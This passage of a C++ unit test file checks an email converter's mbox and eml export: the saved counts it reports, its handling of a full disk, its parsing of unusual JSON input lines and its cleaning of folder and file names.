      // at least one was saved, and not all of the six large ones.
      EXPECT_GE(saved, 1u);
      EXPECT_LT(saved, 6u);
      continue;
    }
    // The mailbox holds whole messages only: exactly what a converter
    // given just those messages writes.
    ASSERT_EQ(files, (std::set<std::string>{"INBOX.mbox"}));
    EXPECT_GE(saved, 1u);
    EXPECT_LT(saved, 6u);
    TempDir roomy;
    // Converts just the first messages, as many as were reported saved, on a disk with enough
    // room, which gives the file to compare with.
    ASSERT_EQ(convert(format, roomy.path(), {items.begin(), items.begin() + static_cast<std::ptrdiff_t>(saved)}).exit_code, 0);
    // Compared inside EXPECT_TRUE, so a difference does not print two mailboxes of several
    // kilobytes.
    EXPECT_TRUE(read_file(disk.path() / "out" / "Migration_Export" / "INBOX.mbox") ==
                read_file(roomy.path() / "Migration_Export" / "INBOX.mbox"));
  }
}

// A mailbox file is put in place when its folder is done (the next folder
// begins) and at the end; the count covers every message before it.
TEST(Converter, SavedCountsFollowTheFilesPutInPlace) {
  TempDir out;
  // Nothing is reported after the first message because its mailbox is still open. The first Sent
  // message closes INBOX and gives 2, and the end of the export closes Sent and gives 3.
  auto r = convert("mbox", out.path(), {{"INBOX", kHello}, {"INBOX", kHello}, {"Sent", kHtml}});
  EXPECT_EQ(r.exit_code, 0);
  EXPECT_EQ(r.out, "{\"status\":\"ready\"}\n{\"status\":\"saved\",\"count\":2}\n{\"status\":\"saved\",\"count\":3}\n");
}

TEST(Converter, LinesOfAnotherShapeAreReadAsGeneralJson) {
  TempDir out;
  std::string hello = base64_encode(kHello);
  char first[8];
  std::snprintf(first, sizeof first, "\\u%04x", static_cast<unsigned>(hello[0]));
  std::string input =
      init_line("eml", out.path().string(), FilterSettings{}) +
      // A JSON escape inside the base64 text.
      R"({"action":"convert","emlBase64":")" + first + hello.substr(1) + R"(","folder":"INBOX"})" "\n" +
      // A later member changes the action.
      R"({"action":"convert","emlBase64":")" + hello + R"(","folder":"INBOX","action":"skip"})" "\n" +
      // Members in another order; a folder that is no string.
      R"({"folder":"Sent","emlBase64":")" + base64_encode(kHtml) + R"(","action":"convert"})" "\n" +
      R"({"action":"convert","emlBase64":")" + base64_encode(kNoSubject) + R"(","folder":["x"]})" "\n" +
      std::string(kDoneLine);
  auto r = run_process({bin_path("orrivel.exe")}, input);
  EXPECT_EQ(r.exit_code, 0);
  // The skipped line yields a warning between the counts and is not counted itself. A warning,
  // unlike an error, leaves the exit code at 0.
  EXPECT_EQ(r.out, "{\"status\":\"ready\"}\n{\"status\":\"saved\",\"count\":1}\n"
                   "{\"status\":\"warning\",\"message\":\"Ignored an unknown action: skip\"}\n"
                   "{\"status\":\"saved\",\"count\":2}\n{\"status\":\"saved\",\"count\":3}\n");
  // The list given as a folder is not used as a name: that message goes to a folder called
  // "Folder" instead of being refused.
  EXPECT_EQ(files_below(out.path()),
            (std::set<std::string>{"Migration_Export/INBOX/Hello _ World.eml", "Migration_Export/Sent/_Report_, final.eml",
                                   "Migration_Export/Folder/No Subject.eml"}));
  EXPECT_EQ(read_file(out.path() / "Migration_Export/INBOX/Hello _ World.eml"), kHello);
}

}  // namespace
}  // namespace vo::test
